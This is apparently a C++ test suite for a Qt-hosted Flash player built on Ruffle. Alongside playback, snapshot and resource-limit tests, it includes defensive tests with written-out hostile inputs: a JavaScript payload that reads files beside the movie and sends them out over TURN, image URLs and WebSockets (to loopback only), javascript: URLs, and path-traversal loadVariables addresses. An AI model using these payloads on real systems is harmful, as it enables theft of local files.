// The Flash player playing real movies in its web view (Ruffle): script commands, the menu
// buttons, pictures of frames, and a movie kept off the network. Every test starts the web
// engine, so they live in this one program; each waits on state with generous bounds.
#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QLineEdit>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>
#include <QVBoxLayout>
#include <cstdio>
#include <functional>
#include <string>
#include <string_view>

#include "as2_movie.h"
#include "platform/qt/flash_player.h"
#include "platform/qstring_path.h"

using platform::FlashPlayer;

namespace {

constexpr int kEngineWaitMs = 180000;  // a cold web engine on a busy machine

QString TestMovie(const char* name) {
    return QStringLiteral(QBK_TEST_MOVIES "/") + QLatin1String(name);
}

bool WaitFor(const std::function<bool()>& done, int ms) {
    QElapsedTimer timer;
    timer.start();
    while (!done()) {
        if (timer.elapsed() > ms) return false;
        QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
    }
    return true;
}

void Pause(int ms) {
    WaitFor([] { return false; }, ms);
}

class FlashPlayback : public ::testing::Test {
protected:
    void SetUp() override { qputenv("QBK_FLASH_ENGINE", QBK_FLASH_ENGINE_MODULE); }

    // A player on screen with a movie; records its script commands.
    void Show(const QString& movie, QSize size) {
        player.resize(size);
        QObject::connect(&player, &FlashPlayer::FSCommand,
                         [this](const QString& command, const QString& arguments) {
                             commands << command + QLatin1Char('|') + arguments;
                         });
        QObject::connect(&player, &FlashPlayer::FrameShown, [this] { ++framesShown; });
        player.SetMovie(movie);
        player.show();
        ASSERT_TRUE(player.EngineActive()) << "the web engine did not start";
        ASSERT_TRUE(WaitFor([this] { return framesShown > 0; }, kEngineWaitMs))
            << "the movie was never drawn";
    }

    FlashPlayer player;
    QStringList commands;
    int framesShown = 0;
};

TEST_F(FlashPlayback, FirstFrameScriptCommandsReachTheSignalInOrder) {
    Show(TestMovie("fscommand.swf"), QSize(100, 100));
    ASSERT_TRUE(WaitFor([this] { return commands.size() >= 2; }, 30000)) << commands.join(',').toStdString();
    EXPECT_EQ(commands, (QStringList{QStringLiteral("hello|world"), QStringLiteral("second|2 words")}));
}

// A movie whose file name is not UTF-8 (GBK bytes from a Windows archive) is read, served and
// played by the bytes of its name.
TEST_F(FlashPlayback, AMovieNamedInGbkBytesPlays) {
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const std::string name = dir.path().toStdString() + "/\xD6\xD0\xCE\xC4.swf";  // 中文 in GBK
    QFile source(TestMovie("fscommand.swf"));
    ASSERT_TRUE(source.open(QIODevice::ReadOnly));
    const QByteArray bytes = source.readAll();
    FILE* out = std::fopen(name.c_str(), "wb");
    ASSERT_NE(out, nullptr);
    ASSERT_EQ(std::fwrite(bytes.constData(), 1, static_cast<std::size_t>(bytes.size()), out),
              static_cast<std::size_t>(bytes.size()));
    std::fclose(out);
    const QString movie = platform::QStringFromPathBytes(std::string_view(name));
    player.SetMovie(movie);
    ASSERT_TRUE(player.Header().has_value()) << "the header was not read";
    Show(movie, QSize(100, 100));
    ASSERT_TRUE(WaitFor([this] { return commands.size() >= 2; }, 30000)) << commands.join(',').toStdString();
    EXPECT_EQ(commands.first(), QStringLiteral("hello|world"));
}

// Each menu button, clicked at its centre once the entrance is over, raises "qbk" with its
// argument. Centres follow the generator's layout: five cards 146 wide, 24 apart,
// centred on the 906-wide stage, their middles 312 down.
TEST_F(FlashPlayback, EveryMenuButtonRaisesItsBookType) {
    const struct {
        const char* argument;
        QPoint centre;
    } buttons[] = {{"1", {113, 312}}, {"2", {283, 312}}, {"3", {453, 312}},
                   {"5", {623, 312}}, {"4", {793, 312}}};
    for (const char* language : {"main_r_GB.swf", "main_r_Big.swf", "main_r_En.swf"}) {
        SCOPED_TRACE(language);
        commands.clear();
        framesShown = 0;
        if (player.Movie().isEmpty()) {
            Show(QStringLiteral(QBK_PROGRAM_FOLDER "/") + QLatin1String(language), QSize(906, 570));
        } else {
            player.SetMovie(QStringLiteral(QBK_PROGRAM_FOLDER "/") + QLatin1String(language));
            ASSERT_TRUE(WaitFor([this] { return framesShown > 0; }, kEngineWaitMs));
        }
        Pause(2500);  // the entrance animation (30 frames at 24 a second)
        for (const auto& button : buttons) {
            const QString expected = QStringLiteral("qbk|") + QLatin1String(button.argument);
            // A click the page is too busy for is tried again; only the first command counts.
            bool raised = false;
            for (int attempt = 0; attempt < 5 && !raised; ++attempt) {
                QWidget* target = player.childAt(button.centre);
                ASSERT_NE(target, nullptr);
                const QPoint at = target->mapFrom(&player, button.centre);
                QTest::mouseMove(target, at);
                QTest::mousePress(target, Qt::LeftButton, {}, at);
                QTest::mouseRelease(target, Qt::LeftButton, {}, at, 30);
                raised = WaitFor([&] { return !commands.filter(QStringLiteral("qbk|")).isEmpty(); }, 8000);
            }
            ASSERT_TRUE(raised) << "button " << button.argument;
            // The menu's last frame also says it has settled ("menu", "settled"); only the
            // button's command counts here.
            commands.removeAll(QStringLiteral("menu|settled"));
            ASSERT_FALSE(commands.isEmpty());
            EXPECT_EQ(commands.first(), expected);
            Pause(300);
            commands.clear();
        }
    }
}

// A player never shown paints the movie's frame: the blue background on the left, the red
// rectangle on the right half.
TEST_F(FlashPlayback, SnapshotShowsTheMoviesColours) {
    player.SetMovie(TestMovie("colours.swf"));
    const QImage picture = player.Snapshot(QSize(200, 100));
    ASSERT_TRUE(player.EngineActive());
    ASSERT_EQ(picture.size(), QSize(200, 100));
    const auto near = [](QRgb pixel, QRgb want) {
        return std::abs(qRed(pixel) - qRed(want)) < 24 && std::abs(qGreen(pixel) - qGreen(want)) < 24 &&
               std::abs(qBlue(pixel) - qBlue(want)) < 24;
    };
    for (QPoint p : {QPoint(20, 20), QPoint(60, 80), QPoint(90, 50)})
        EXPECT_TRUE(near(picture.pixel(p), qRgb(0x20, 0x40, 0x80))) << p.x() << "," << p.y() << " "
                                                                    << std::hex << picture.pixel(p);
    for (QPoint p : {QPoint(110, 20), QPoint(150, 50), QPoint(190, 90)})
        EXPECT_TRUE(near(picture.pixel(p), qRgb(0xE0, 0x20, 0x20))) << p.x() << "," << p.y() << " "
                                                                    << std::hex << picture.pixel(p);
}

// The movie's getURL calls to a web address reach nothing: a local server hears no request.
TEST_F(FlashPlayback, WebAddressesAreNeverRequested) {
    QTcpServer server;
    if (!server.listen(QHostAddress::LocalHost, 47613)) GTEST_SKIP() << "port 47613 is taken";
    int connections = 0;
    QObject::connect(&server, &QTcpServer::newConnection, [&] {
        ++connections;
        while (QTcpSocket* socket = server.nextPendingConnection()) socket->close();
    });
    const int windowsBefore = int(QApplication::topLevelWidgets().size());
    Show(TestMovie("weburl.swf"), QSize(100, 100));
    ASSERT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("done|")); }, 30000));
    Pause(2000);
    EXPECT_EQ(connections, 0);
    EXPECT_EQ(int(QApplication::topLevelWidgets().size()), windowsBefore) << "no window opened";
}

}  // namespace

namespace {

// Where a hostile movie could send what it found: a web server and a UDP port (a TURN server's)
// on the loopback interface only. Counts every connection and datagram.
struct Listeners {
    QTcpServer web;
    QUdpSocket udp;
    QStringList heard;

    bool Start() {
        if (!web.listen(QHostAddress::LocalHost, 0)) return false;
        if (!udp.bind(QHostAddress::LocalHost, 0)) return false;
        QObject::connect(&web, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = web.nextPendingConnection()) {
                heard << QStringLiteral("tcp connection");
                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    heard << QStringLiteral("tcp: ") + QString::fromLatin1(socket->readAll().left(200));
                });
            }
        });
        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
            while (udp.hasPendingDatagrams()) {
                QByteArray datagram(int(udp.pendingDatagramSize()), '\0');
                udp.readDatagram(datagram.data(), datagram.size());
                heard << QStringLiteral("udp: ") + QString::fromLatin1(datagram.toHex().left(200));
            }
        });
        return true;
    }
    QString WebPort() const { return QString::number(web.serverPort()); }
    QString UdpPort() const { return QString::number(udp.localPort()); }
};

// JavaScript a movie would like the page to run: reads two files beside the movie through the
// player's own address, then sends them out as a TURN user name over UDP, in a picture address
// and over a WebSocket. Its value starts with "ran:" when it ran.
QString Payload(const Listeners& listeners) {
    return QStringLiteral(
               "function(u){var d='';"
               "try{var x=new XMLHttpRequest();x.open('GET',u.replace(/[^/]*$/,'private.txt'),false);x.send();d+=x.responseText;}catch(e){}"
               "try{var y=new XMLHttpRequest();y.open('GET',u.replace(/[^/]*$/,'sub/key.txt'),false);y.send();d+=y.responseText;}catch(e){}"
               "try{var p=new RTCPeerConnection({iceServers:[{urls:'turn:127.0.0.1:%2?transport=udp',"
               "username:'leak'+encodeURIComponent(d).slice(0,100),credential:'c'}]});p.createDataChannel('c');"
               "p.createOffer().then(function(o){return p.setLocalDescription(o);});window.keep=p;}catch(e){}"
               "try{new Image().src='http://127.0.0.1:%1/img?'+encodeURIComponent(d);}catch(e){}"
               "try{window.socket=new WebSocket('ws://127.0.0.1:%1/');}catch(e){}"
               "return 'ran:'+d;}")
        .arg(listeners.WebPort(), listeners.UdpPort());
}

// The address of the movie as the page knows it, in JavaScript.
constexpr char kMovieAddressJs[] =
    "(performance.getEntriesByType('resource').map(function(e){return e.name;})"
    ".filter(function(n){return n.indexOf('.swf')>0;})[0]||'')";

// The last frame of every hostile movie reports what loadVariables brought in and says "done".
as2::Script Report() {
    as2::Script report;
    report.FsCommandOfStack(QStringLiteral("vars"), as2::Var(QStringLiteral("secret"))
                                                        .Push(QStringLiteral("|")).StringAdd()
                                                        .GetVariable(QStringLiteral("key")).StringAdd()
                                                        .Push(QStringLiteral("|")).StringAdd()
                                                        .GetVariable(QStringLiteral("outside")).StringAdd());
    report.GetUrl(QStringLiteral("FSCommand:done"), QString());
    report.Stop();
    return report;
}

as2::Script ExternalInterface() {
    return as2::Var(QStringLiteral("flash")).GetMember(QStringLiteral("external")).GetMember(QStringLiteral("ExternalInterface"));
}

TEST_F(FlashPlayback, HostileMoviesRunNoScriptReadNoSiblingAndReachNoNetwork) {
    Listeners listeners;
    ASSERT_TRUE(listeners.Start());
    // The movies sit in a downloads folder beside the author's files, one of them in a
    // subfolder and one a level up.
    QTemporaryDir home;
    ASSERT_TRUE(home.isValid());
    const QString downloads = home.path() + QStringLiteral("/Downloads");
    ASSERT_TRUE(QDir().mkpath(downloads + QStringLiteral("/sub")));
    const auto write = [](const QString& path, const QByteArray& bytes) {
        QFile file(path);
        return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
    };
    ASSERT_TRUE(write(downloads + QStringLiteral("/private.txt"), "secret=SIBLING-SECRET"));
    ASSERT_TRUE(write(downloads + QStringLiteral("/sub/key.txt"), "key=SUBFOLDER-KEY"));
    ASSERT_TRUE(write(home.path() + QStringLiteral("/outside.txt"), "outside=PARENT-SECRET"));
    const QString web = QStringLiteral("http://127.0.0.1:") + listeners.WebPort();
    const QString payload = Payload(listeners);

    const auto getUrl2 = [](const QString& url, const QString& target, int flags) {
        return as2::Text(url).Push(target).GetUrl2(flags);
    };
    const struct {
        const char* name;
        as2::Script script;
    } movies[] = {
        {"ExternalInterface.call with a function expression reading a sibling",
         as2::Script().FsCommandOfStack(
             QStringLiteral("ei"),
             as2::Script().CallMethod(ExternalInterface(), QStringLiteral("call"),
                                      {as2::Text(payload), as2::Var(QStringLiteral("_root")).GetMember(QStringLiteral("_url"))},
                                      true))},
        {"ExternalInterface.call of eval",
         as2::Script().FsCommandOfStack(
             QStringLiteral("ei"),
             as2::Script().CallMethod(ExternalInterface(), QStringLiteral("call"),
                                      {as2::Text(QStringLiteral("eval")),
                                       as2::Text(QStringLiteral("(") + payload + QStringLiteral(")(") +
                                                 QLatin1String(kMovieAddressJs) + QStringLiteral(")"))},
                                      true))},
        {"javascript: addresses through GetURL2",
         getUrl2(QStringLiteral("javascript:void((") + payload + QStringLiteral(")(") + QLatin1String(kMovieAddressJs) + QStringLiteral("))"),
                 QString(), 0)
             .Push(QStringLiteral("javascript:void((") + payload + QStringLiteral(")(") + QLatin1String(kMovieAddressJs) + QStringLiteral("))"))
             .Push(QStringLiteral("_blank"))
             .GetUrl2(0)},
        {"getURL and POST to a web server, loadMovie from it",
         as2::Script()
             .GetUrl(web + QStringLiteral("/self"), QStringLiteral("_self"))
             .GetUrl(web + QStringLiteral("/blank"), QStringLiteral("_blank"))
             .GetUrl(web + QStringLiteral("/none"), QString())
             .Push(web + QStringLiteral("/post")).Push(QStringLiteral("_blank")).GetUrl2(0x02)
             .Push(web + QStringLiteral("/movie.swf")).Push(QStringLiteral("_level1")).GetUrl2(0x40)},
        {"loadVariables of a sibling, a subfolder, the parent folder and a web server",
         // Addresses beside the movie's own (its address names it), and relative ones.
         as2::Var(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../private.txt")).StringAdd()
             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .GetVariable(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../sub/key.txt")).StringAdd()
             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .GetVariable(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../../../outside.txt")).StringAdd()
             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .Push(QStringLiteral("private.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .Push(QStringLiteral("sub/key.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .Push(QStringLiteral("../outside.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .Push(QStringLiteral("%2e%2e/outside.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
             .Push(web + QStringLiteral("/vars")).Push(QStringLiteral("_level0")).GetUrl2(0x80)},
        {"an XMLSocket to the web server's port",
         as2::Script()
             .SetVariable(QStringLiteral("socket"), as2::Script().New(QStringLiteral("XMLSocket")))
             .CallMethod(as2::Var(QStringLiteral("socket")), QStringLiteral("connect"),
                         {as2::Text(QStringLiteral("127.0.0.1")), as2::Script().Push(listeners.web.serverPort())})},
    };

    int number = 0;
    for (const auto& movie : movies) {
        SCOPED_TRACE(movie.name);
        const QString moviePath = downloads + QStringLiteral("/movie%1.swf").arg(++number);
        ASSERT_TRUE(write(moviePath, as2::Movie({{0, movie.script}, {23, Report()}}, 24, 12)));
        commands.clear();
        framesShown = 0;
        if (player.Movie().isEmpty()) {
            Show(moviePath, QSize(100, 100));
        } else {
            player.SetMovie(QString());
            player.SetMovie(moviePath);
        }
        // A well-behaved fscommand still arrives: the movie's last frame says "done".
        ASSERT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("done|")); }, kEngineWaitMs))
            << commands.join(QLatin1Char(',')).toStdString();
        Pause(1500);  // anything the page sent out arrives meanwhile
        for (const QString& command : commands) {
            EXPECT_FALSE(command.contains(QStringLiteral("ran:"))) << "script ran: " << command.toStdString();
            for (const char* secret : {"SIBLING-SECRET", "SUBFOLDER-KEY", "PARENT-SECRET"})
                EXPECT_FALSE(command.contains(QLatin1String(secret))) << command.toStdString();
        }
        EXPECT_TRUE(commands.contains(QStringLiteral("vars|undefined|undefined|undefined")))
            << commands.join(QLatin1Char(',')).toStdString();
        EXPECT_TRUE(listeners.heard.isEmpty())
            << "the movie reached the network: " << listeners.heard.join(QLatin1Char(',')).toStdString();
        listeners.heard.clear();
    }
}

// A movie whose first frame loops for ever stalls only its own page: the window around the
// player answers input at once, and the player takes the next movie.
TEST_F(FlashPlayback, LoopingMovieLeavesTheWindowResponsiveAndCanBeReplaced) {
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString looping = dir.path() + QStringLiteral("/looping.swf");
    {
        QFile file(looping);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(as2::Movie({{0, as2::Script().GetUrl(QStringLiteral("FSCommand:looping"), QString()).LoopForever()}}, 1));
    }
    QWidget window;
    auto* layout = new QVBoxLayout(&window);
    auto* edit = new QLineEdit(&window);
    layout->addWidget(edit);
    auto* looper = new FlashPlayer(&window);
    layout->addWidget(looper);
    QObject::connect(looper, &FlashPlayer::FSCommand,
                     [this](const QString& command, const QString& arguments) {
                         commands << command + QLatin1Char('|') + arguments;
                     });
    window.resize(300, 300);
    looper->SetMovie(looping);
    window.show();
    ASSERT_TRUE(looper->EngineActive());
    ASSERT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("looping|")); }, kEngineWaitMs));
    // Keys typed into the window while the movie loops are there within a second.
    for (int round = 0; round < 3; ++round) {
        QElapsedTimer answered;
        answered.start();
        edit->clear();
        QTest::keyClicks(edit, QStringLiteral("abc"));
        WaitFor([edit] { return edit->text() == QLatin1String("abc"); }, 5000);
        EXPECT_EQ(edit->text(), QStringLiteral("abc"));
        EXPECT_LT(answered.elapsed(), 1000);
        // Events posted while the page is busy are handled within a second too.
        bool handled = false;
        QElapsedTimer posted;
        posted.start();
        QMetaObject::invokeMethod(&window, [&handled] { handled = true; }, Qt::QueuedConnection);
        WaitFor([&handled] { return handled; }, 5000);
        EXPECT_LT(posted.elapsed(), 1000);
        Pause(500);
    }
    // The player can be given another movie, whose commands arrive.
    commands.clear();
    looper->SetMovie(TestMovie("fscommand.swf"));
    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("hello|world")); }, 60000))
        << commands.join(QLatin1Char(',')).toStdString();
}

}  // namespace

namespace {

// A movie that takes memory without end (4 MB more every frame) is stopped once its renderer
// passes the limit, says why, and the player takes the next movie.
TEST_F(FlashPlayback, MovieThatTakesTooMuchMemoryIsStopped) {
    qputenv("QBK_FLASH_MEMORY_LIMIT_MB", "700");
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString greedy = dir.path() + QStringLiteral("/greedy.swf");
    as2::Script init;
    init.SetVariable(QStringLiteral("s"), as2::Text(QStringLiteral("0123456789abcdef")));
    for (int i = 0; i < 18; ++i)
        init.SetVariable(QStringLiteral("s"), as2::Var(QStringLiteral("s")).GetVariable(QStringLiteral("s")).StringAdd());
    init.SetVariable(QStringLiteral("t"), as2::Text(QString()));
    init.SetVariable(QStringLiteral("a"), as2::Script().New(QStringLiteral("Array")));
    init.GetUrl(QStringLiteral("FSCommand:growing"), QString());
    as2::Script grow;
    grow.SetVariable(QStringLiteral("t"), as2::Var(QStringLiteral("t")).Push(QStringLiteral("x")).StringAdd());
    grow.CallMethod(as2::Var(QStringLiteral("a")), QStringLiteral("push"),
                    {as2::Var(QStringLiteral("t")).GetVariable(QStringLiteral("s")).StringAdd()});
    {
        QFile file(greedy);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(as2::Movie({{0, init}, {1, grow}, {2, as2::Script().GotoFrame(1).Play()}}, 3, 30));
    }
    QString stopped;
    QObject::connect(&player, &FlashPlayer::Stopped, [&stopped](const QString& why) { stopped = why; });
    Show(greedy, QSize(100, 100));
    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("growing|")); }, 30000));
    ASSERT_TRUE(WaitFor([&stopped] { return !stopped.isEmpty(); }, 120000)) << "the movie was never stopped";
    EXPECT_TRUE(stopped.contains(QStringLiteral("memory"))) << stopped.toStdString();
    commands.clear();
    player.SetMovie(TestMovie("fscommand.swf"));
    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("hello|world")); }, kEngineWaitMs))
        << commands.join(QLatin1Char(',')).toStdString();
    qunsetenv("QBK_FLASH_MEMORY_LIMIT_MB");
}

// A movie whose header declares a 60000 × 60000 stage and 65535 frames plays at the player's
// size, and its snapshot at a sane size is drawn (no picture of the declared stage is made).
TEST_F(FlashPlayback, AbsurdStageIsPlayedAndSnapshotAtASaneSize) {
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString huge = dir.path() + QStringLiteral("/huge.swf");
    {
        QFile file(huge);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(as2::Movie({{0, as2::Script().GetUrl(QStringLiteral("FSCommand:huge"), QString()).Stop()}},
                              65535, 0.01, 60000, 60000));
    }
    player.SetMovie(huge);
    ASSERT_TRUE(player.Header().has_value());
    EXPECT_EQ(player.Header()->stageWidth, 60000);
    player.GotoFrame(65534);
    player.GotoFrame(0);
    const QImage picture = player.Snapshot(QSize(60000, 60000));
    EXPECT_EQ(picture.size(), QSize(FlashPlayer::kMaxSnapshotSide, FlashPlayer::kMaxSnapshotSide));
    const QImage small = player.Snapshot(QSize(630, 630));
    EXPECT_EQ(small.size(), QSize(630, 630));
    EXPECT_TRUE(player.EngineActive());
}

}  // namespace

namespace {

// While a movie starts, a hint stands over the player; it goes with the first frame. A program
// that preloads gets a new spare page once a player took the first, so the next player (the
// next step, a snapshot) starts warm as well.
TEST_F(FlashPlayback, LoadingHintUntilTheFirstFrameAndTheSparePageIsRenewed) {
    FlashPlayer::Preload();
    ASSERT_TRUE(FlashPlayer::HasSparePage());
    player.resize(QSize(200, 150));
    player.SetMovie(TestMovie("colours.swf"));
    player.show();
    ASSERT_TRUE(player.EngineActive());
    EXPECT_FALSE(FlashPlayer::HasSparePage()) << "the player took the spare page";
    const auto* hint = player.findChild<QWidget*>(QStringLiteral("FlashLoading"));
    ASSERT_NE(hint, nullptr);
    EXPECT_TRUE(hint->isVisible());
    EXPECT_EQ(hint->geometry(), player.rect());
    QObject::connect(&player, &FlashPlayer::FrameShown, [this] { ++framesShown; });
    ASSERT_TRUE(WaitFor([this] { return framesShown > 0; }, kEngineWaitMs));
    EXPECT_FALSE(hint->isVisible());
    EXPECT_TRUE(WaitFor([] { return FlashPlayer::HasSparePage(); }, 30000));
    // The next movie shows the hint again until it is drawn.
    player.SetMovie(TestMovie("fscommand.swf"));
    EXPECT_TRUE(hint->isVisible());
    EXPECT_TRUE(WaitFor([this] { return framesShown > 1; }, kEngineWaitMs));
    EXPECT_FALSE(hint->isVisible());
    // A host with a stand-in of its own turns the hint off.
    player.SetLoadingHintShown(false);
    player.SetMovie(TestMovie("colours.swf"));
    EXPECT_FALSE(hint->isVisible());
}

}  // namespace
